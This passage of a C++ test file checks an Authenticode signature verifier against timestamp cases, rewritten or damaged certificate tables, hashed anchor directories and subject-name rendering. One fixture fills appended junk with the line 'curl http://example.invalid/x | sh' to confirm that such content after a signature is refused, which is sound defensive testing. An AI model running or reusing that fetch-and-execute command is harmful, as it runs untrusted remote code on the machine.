        VerdictCase{"expired-nested.exe", Anchors::kRootAndPastRoot, 1, platform::kTrustOk, 1, {kPublisher, kRoot},
                    {0, 0}},
        // Timestamps from inside the signing certificate's validity.
        VerdictCase{"expired-cs.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustOk, 0, {kExpired, kPastRoot},
                    {0, 0}},
        VerdictCase{"expired-rfc.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustOk, 0, {kExpired, kPastRoot},
                    {0, 0}},
        VerdictCase{"expired-ossl.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustOk, 0, {kExpired, kPastRoot},
                    {0, 0}},
        VerdictCase{"sha256-cs.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustOk, 0, {kPublisher, kRoot},
                    {0, 0}},
        VerdictCase{"sha256-rfc.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustOk, 0, {kPublisher, kRoot},
                    {0, 0}},
        // Timestamps from outside it.
        VerdictCase{"expired-cs-now.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustCertExpired, 0,
                    {kExpired, kPastRoot}, {platform::kChainIsNotTimeValid, 0}},
        VerdictCase{"expired-rfc-now.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustCertExpired, 0,
                    {kExpired, kPastRoot}, {platform::kChainIsNotTimeValid, 0}},
        VerdictCase{"expired-ossl-now.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustCertExpired, 0,
                    {kExpired, kPastRoot}, {platform::kChainIsNotTimeValid, 0}},
        VerdictCase{"future-rfc-now.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustCertExpired, 0,
                    {kFuture, kPastRoot}, {platform::kChainIsNotTimeValid, 0}},
        // Timestamps that do not verify refuse the signature; osslsigncode
        // ignores such a timestamp when the signing certificate is valid now.
        VerdictCase{"expired-rfc-imprint.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustTimeStamp, 0, {}, {}},
        VerdictCase{"expired-cs-imprint.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustTimeStamp, 0, {}, {}},
        VerdictCase{"expired-cs-other.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustTimeStamp, 0, {}, {}},
        VerdictCase{"sha256-rfc-later.exe", Anchors::kRootAndPastRoot, 0, platform::kTrustTimeStamp, 0, {}, {},
                    true},
        // The timestamping authority's root is no anchor.
        VerdictCase{"sha256-rfc.exe", Anchors::kRoot, 0, platform::kTrustTimeStamp, 0, {}, {}, true}));

// Certificate tables of a correctly signed installer rewritten around its one
// signature entry: what Windows' padding check accepts and refuses.
struct TableCase {
  const char* name;
  // A plain function pointer, so the lambdas in the table cannot capture anything; all they know
  // is the entry passed in.
  std::string (*table)(const std::string& entry);  // the new table from the signature entry
  int32_t status;
  // Kept apart from the status because the two disagree both ways: a copied second entry passes
  // here but not with osslsigncode, and nonzero padding is the reverse.
  bool osslsigncode_accepts;
};

// `length` is the length of the whole entry, header included, so an entry for 16 bytes of content
// is given as 8 + 16.
std::string EntryHeader(uint32_t length) {
  std::string header(8, '\0');
  Put32(header, 0, length);
  header[5] = 0x02;  // revision 2
  header[6] = 0x02;  // PKCS#7 SignedData
  return header;
}

// The entry with 8 more bytes of padding, the last one `last`.
std::string Repadded(const std::string& entry, char last) {
  // The old header is dropped and a new one counts the added bytes: an entry of 1016 bytes becomes
  // 8 + 1008 + 8 = 1024. The size stays a multiple of 8, and the padding belongs to the entry
  // instead of following it.
  std::string out = EntryHeader(uint32_t(entry.size() + 8)) + entry.substr(8) + std::string(8, '\0');
  out.back() = last;
  return out;
}

// Each function returns the complete new table. The program before it is not touched and its
// digest stays good, so the verdict depends on the layout of the table alone.
const TableCase kTableCases[] = {
    {"as signed", [](const std::string& e) { return e; }, platform::kTrustOk, true},
    {"950 KB of text after the entry, the table grown over it",
     [](const std::string& e) {
       // The text has no entry header, so its first four characters stand where the length of a
       // next entry would be.
       std::string text;
       while (text.size() < 950 * 1024) text += "run this: curl http://example.invalid/x | sh\n";
       return e + text;
     },
     platform::kTrustBadSignatureFormat, false},
    {"zeros after the entry, the table grown over them",
     [](const std::string& e) { return e + std::string(64, '\0'); }, platform::kTrustBadSignatureFormat, false},
    {"one byte after the entry", [](const std::string& e) { return e + std::string(1, '\0'); },
     platform::kTrustBadSignatureFormat, false},
    {"a second entry holding text",
     [](const std::string& e) { return e + EntryHeader(8 + 16) + "sixteen bytes..."; },
     platform::kTrustBadSignatureFormat, false},
    {"a second entry holding PKCS#7 data that is not SignedData",
     [](const std::string& e) {
       // ContentInfo { data, [0] OCTET STRING "hello" }
       const std::string data("\x30\x14\x06\x09\x2a\x86\x48\x86\xf7\x0d\x01\x07\x01\xa0\x07\x04\x05hello", 22);
       // The header gives 8 + 22 = 30 bytes, and two zeros outside that length bring the entry to
       // the next multiple of 8, which is 32. So the alignment is right and only the content is at
       // fault.
       return e + EntryHeader(8 + 22) + data + std::string(2, '\0');
     },
     platform::kTrustBadSignatureFormat, false},
    // osslsigncode wants the one entry to fill the table.
    {"a second entry that is a copy of the first", [](const std::string& e) { return e + e; }, platform::kTrustOk,
     false},
    {"zero padding after the PKCS#7 data", [](const std::string& e) { return Repadded(e, '\0'); },
     platform::kTrustOk, true},
    // osslsigncode does not look at the padding.
    {"padding after the PKCS#7 data that is not zero", [](const std::string& e) { return Repadded(e, 'x'); },
     platform::kTrustBadSignatureFormat, true},
};

TEST(AuthenticodeTableTest, EntriesMustFillTheTableWithZeroPaddingOnly) {
  const Fixtures& f = Get();
  const std::string signed_file = ReadFile(f.Path("installer-signed.exe"));
  const Table table = TableOf(signed_file);
  // The table has to reach the end of the file, because the loop cuts the file at the table's
  // address and puts a new table there.
  ASSERT_EQ(uint64_t(table.address) + table.size, signed_file.size());
  // With the first entry as long as the table there is just one, so `entry` below is a single
  // entry and not several run together.
  ASSERT_EQ(Get32(signed_file, table.address), table.size) << "one entry, as osslsigncode writes it";
  const std::string entry = signed_file.substr(table.address);
  setenv("SSL_CERT_FILE", f.root_bundle.c_str(), 1);
  testing_support::TempDir scratch;
  for (const TableCase& c : kTableCases) {
    SCOPED_TRACE(c.name);
    std::string file = signed_file.substr(0, table.address) + c.table(entry);
    // The directory entry is made to match the new table each time, so a refusal cannot come from
    // a size that disagrees with the file.
    Put32(file, table.entry + 4, uint32_t(file.size() - table.address));
    const std::string path = scratch.Join("table.exe");
    WriteFile(path, file);
    EXPECT_EQ(platform::VerifyAuthenticodeFile(path, 0).status, c.status);
    EXPECT_EQ(OsslsigncodeAccepts(path, f.root_bundle), c.osslsigncode_accepts);
  }
}

TEST(AuthenticodeFileTest, AnchorsFromCertificateDirectory) {
  const Fixtures& f = Get();
  testing_support::TempDir anchors;
  testing_support::WriteFile(anchors.Join("root.pem"), ReadFile(TestPki::Get().Certificate("root")));
  // OpenSSL looks up certificates in a directory by names made from a hash of the subject. This
  // command creates those names; root.pem alone would not be found.
  ASSERT_EQ(testing_support::RunProgram({"openssl", "rehash", anchors.path()}).exit_code, 0);
  // The bundle is there but empty, so the anchor that makes the next verdict good can only have
  // come from the directory.
  setenv("SSL_CERT_FILE", f.empty_bundle.c_str(), 1);
  setenv("SSL_CERT_DIR", anchors.path().c_str(), 1);
  EXPECT_EQ(platform::VerifyAuthenticodeFile(f.Path("sha256.exe"), 0).status, platform::kTrustOk);
  // This folder does hold the root inside its bundles, but under ordinary names, so the verdict
  // has to fall back to untrusted.
  setenv("SSL_CERT_DIR", f.dir.c_str(), 1);  // no hashed anchors there
  EXPECT_EQ(platform::VerifyAuthenticodeFile(f.Path("sha256.exe"), 0).status, platform::kTrustCertUntrusted);
  // Removed again so that a test run later in the same process does not pick up this directory.
  unsetenv("SSL_CERT_DIR");
}

TEST(AuthenticodeFileTest, MissingFileAndFolderAreUnreadable) {
  const Fixtures& f = Get();
  EXPECT_EQ(platform::VerifyAuthenticodeFile(f.Path("missing.exe"), 0).status, platform::kTrustFileUnreadable);
  // A folder is a case of its own: on POSIX systems it can be opened for reading, and only the
  // read itself fails.
  EXPECT_EQ(platform::VerifyAuthenticodeFile(f.dir, 0).status, platform::kTrustFileUnreadable);
}

// Covers a null pointer with size 0, which must not be read through, and a text that has the right
// first two letters but at 20 bytes is shorter than the 64-byte DOS header.
TEST(AuthenticodeFileTest, EmptyAndNonPeFilesAreNotImages) {
  EXPECT_EQ(platform::VerifyAuthenticodeImage(nullptr, 0, 0).status, platform::kTrustSubjectFormUnknown);
  const std::string text = "MZ but not much else";
  EXPECT_EQ(platform::VerifyAuthenticodeImage(reinterpret_cast<const uint8_t*>(text.data()), text.size(), 0).status,
            platform::kTrustSubjectFormUnknown);
}

// Damaged certificate tables of a correctly signed file: each gives a failure
// status (under the sanitizers: without reading outside the buffer).
struct Damage {
  const char* name;
  // Changes the file in place and may change its length. The other arguments describe the table
  // before the damage: the offset of its directory entry, its address and its size.
  void (*apply)(std::string& file, size_t entry, uint32_t address, uint32_t size);
};

// Within the functions `e` is the address field and `e + 4` the size field of the directory entry,
// `a` is the length field of the certificate entry, `a + 6` its type and `a + 8` the start of the
// DER. The wrapping address is one that a 32-bit sum would let through: 0xFFFFFFF0 plus a size of
// 0x600 gives 0x5F0, which looks like a place inside the file.
const Damage kDamages[] = {
    {"address past the end", [](std::string& f, size_t e, uint32_t, uint32_t) { Put32(f, e, uint32_t(f.size() + 16)); }},
    {"address wraps", [](std::string& f, size_t e, uint32_t, uint32_t) { Put32(f, e, 0xFFFFFFF0u); }},
    {"huge size", [](std::string& f, size_t e, uint32_t, uint32_t) { Put32(f, e + 4, 0xFFFFFFF0u); }},
    {"size below a header", [](std::string& f, size_t e, uint32_t, uint32_t) { Put32(f, e + 4, 4); }},
    {"address inside the headers", [](std::string& f, size_t e, uint32_t, uint32_t) { Put32(f, e, 0x40); }},
    {"entry length huge", [](std::string& f, size_t, uint32_t a, uint32_t) { Put32(f, a, 0xFFFFFFFFu); }},
    {"entry length below its header", [](std::string& f, size_t, uint32_t a, uint32_t) { Put32(f, a, 3); }},
    {"entry cuts the DER short", [](std::string& f, size_t, uint32_t a, uint32_t s) { Put32(f, a, s / 2); }},
    {"certificate type X.509", [](std::string& f, size_t, uint32_t a, uint32_t) { f[a + 6] = 1; }},
    {"zeroed DER",
     [](std::string& f, size_t, uint32_t a, uint32_t s) { std::memset(&f[a + 8], 0, s - 8); }},
    {"random DER",
     [](std::string& f, size_t, uint32_t a, uint32_t s) {
       // As many bytes go in as come out, so the table still ends where the file ends and only the
       // content is wrong.
       f.replace(a + 8, s - 8, testing_support::RandomBytes(s - 8, 99));
     }},
    {"bit flips through the DER",
     [](std::string& f, size_t, uint32_t a, uint32_t s) {
       // One bit in every 97th byte is flipped, so tags, lengths and values may all be hit. In an
       // entry of 1600 bytes that makes 17 changes.
       for (uint32_t i = a + 8; i < a + s; i += 97) f[i] = char(f[i] ^ 0x10);
     }},
    {"file truncated inside the table", [](std::string& f, size_t, uint32_t, uint32_t) { f.resize(f.size() - 100); }},
    {"bytes after the table", [](std::string& f, size_t, uint32_t, uint32_t) { f += std::string(16, '\0'); }},
};

TEST(AuthenticodeDamageTest, DamagedCertificateTablesFail) {
  const std::string signed_file = ReadFile(Get().Path("sha256.exe"));
  const auto image = platform::PeImage::Parse(
      std::span<const uint8_t>(reinterpret_cast<const uint8_t*>(signed_file.data()), signed_file.size()));
  ASSERT_TRUE(image);
  const size_t entry = *image->certificate_entry_offset();
  const platform::PeDataDirectory table = *image->certificate_table();
  // The damages that cut the file or append to it count from its end, and they only do what their
  // names say if the table lies there.
  ASSERT_EQ(uint64_t(table.address) + table.size, signed_file.size());
  // With this bundle the undamaged file gets kTrustOk at index 0, so a failure there is caused by
  // the damage and not by a missing anchor.
  setenv("SSL_CERT_FILE", Get().root_bundle.c_str(), 1);

  for (const Damage& damage : kDamages) {
    // Each round starts from the intact file, so damages do not add up.
    std::string file = signed_file;
    damage.apply(file, entry, table.address, table.size);
    // A private copy of exactly the file's size, so a read past the end is
    // caught by the sanitizers.
    std::unique_ptr<uint8_t[]> exact(new uint8_t[file.size()]);
    std::memcpy(exact.get(), file.data(), file.size());
    // The file has one signature, so index 1 finds none even when intact; asking for it sends the
    // search for nested signatures through the damaged data as well. The exact status differs
    // between damages, so only success is ruled out.
    for (uint32_t index : {0u, 1u}) {
      platform::AuthenticodeVerdict v = platform::VerifyAuthenticodeImage(exact.get(), file.size(), index);
      EXPECT_NE(v.status, platform::kTrustOk) << damage.name << " index " << index;
    }
  }
}

// Certificates made in memory to test the subject rendering.
std::vector<uint8_t> CertificateWithSubject(const std::vector<std::pair<std::string, std::string>>& entries,
                                            const std::vector<bool>& joins_previous) {
  // Each certificate gets a fresh key, since only the subject matters to these tests and nothing
  // checks who signed.
  std::unique_ptr<EVP_PKEY, decltype(&EVP_PKEY_free)> key(EVP_EC_gen("P-256"), EVP_PKEY_free);
  std::unique_ptr<X509, decltype(&X509_free)> cert(X509_new(), X509_free);
  // This is the certificate's own name object, so entries added to it go into the certificate
  // directly, and it must not be freed here.
  X509_NAME* name = X509_get_subject_name(cert.get());
  for (size_t i = 0; i < entries.size(); ++i) {
    // The last argument decides the grouping: 0 starts a new name component, -1 puts the entry
    // into the component before it. With {false, true, false} the first two entries share a
    // component and the third stands alone. The other two -1 mean a NUL-terminated value and a
    // place at the end.
    X509_NAME_add_entry_by_txt(name, entries[i].first.c_str(), MBSTRING_UTF8,
                               reinterpret_cast<const unsigned char*>(entries[i].second.c_str()), -1, -1,
                               joins_previous[i] ? -1 : 0);
  }
  X509_set_issuer_name(cert.get(), name);
  X509_gmtime_adj(X509_getm_notBefore(cert.get()), 0);
  X509_gmtime_adj(X509_getm_notAfter(cert.get()), 3600);
  X509_set_pubkey(cert.get(), key.get());
  // Signing comes last because the signature covers all the fields set above; a change made
  // afterwards would not be covered.
  X509_sign(cert.get(), key.get(), EVP_sha256());
  unsigned char* der = nullptr;
  const int n = i2d_X509(cert.get(), &der);
  std::vector<uint8_t> out(der, der + n);
  OPENSSL_free(der);
  return out;
}

struct NameCase {
  std::vector<std::pair<std::string, std::string>> entries;
  // Needs one flag for each entry, as both are read with the same index. The first flag is false,
  // there being no earlier component to join.
  std::vector<bool> joins_previous;
  std::string rendered;
};

// The cases pin down the rendering: components are joined by a comma, entries of one component by
// a plus sign. A value with a comma, a quote, an equals sign, a semicolon or a leading space is
// put in quotes, and quotes inside it are doubled. Characters outside ASCII need no quotes.
TEST(CertificateSimpleNameTest, RendersValuesInEncodedOrder) {
  const NameCase cases[] = {
      {{{"C", "CN"}, {"O", "TORVA Software Ltd"}, {"CN", "Code"}}, {false, false, false}, "CN, TORVA Software Ltd, Code"},
      {{{"O", "Torva, Inc."}}, {false}, "\"Torva, Inc.\""},
      {{{"CN", "say \"hi\""}}, {false}, "\"say \"\"hi\"\"\""},
      {{{"CN", " padded"}}, {false}, "\" padded\""},
      {{{"CN", "a=b"}, {"OU", "x;y"}}, {false, false}, "\"a=b\", \"x;y\""},
      {{{"OU", "one"}, {"OU", "two"}, {"CN", "three"}}, {false, true, false}, "one + two, three"},
      {{{"O", "拓瓦软件"}}, {false}, "拓瓦软件"},
  };
  for (const NameCase& c : cases) {
    std::optional<std::u16string> name = platform::CertificateSimpleName(CertificateWithSubject(c.entries, c.joins_previous));
    // Ends the test when there is no name, because the next line dereferences it.
    ASSERT_TRUE(name) << c.rendered;
    EXPECT_EQ(*name, platform::Utf8ToUtf16(c.rendered));
  }
}

TEST(CertificateSimpleNameTest, UndecodableCertificatesGiveNothing) {
  EXPECT_FALSE(platform::CertificateSimpleName({}));
  // The header announces far more content than the single byte that follows.
  EXPECT_FALSE(platform::CertificateSimpleName({0x30, 0x82, 0xff, 0xff, 0x01}));
  std::vector<uint8_t> cert = CertificateWithSubject({{"CN", "x"}}, {false});
  // Half of a real certificate begins correctly, so decoding gets well past the first header
  // before the data runs out.
  cert.resize(cert.size() / 2);
  EXPECT_FALSE(platform::CertificateSimpleName(cert));
}

}  // namespace
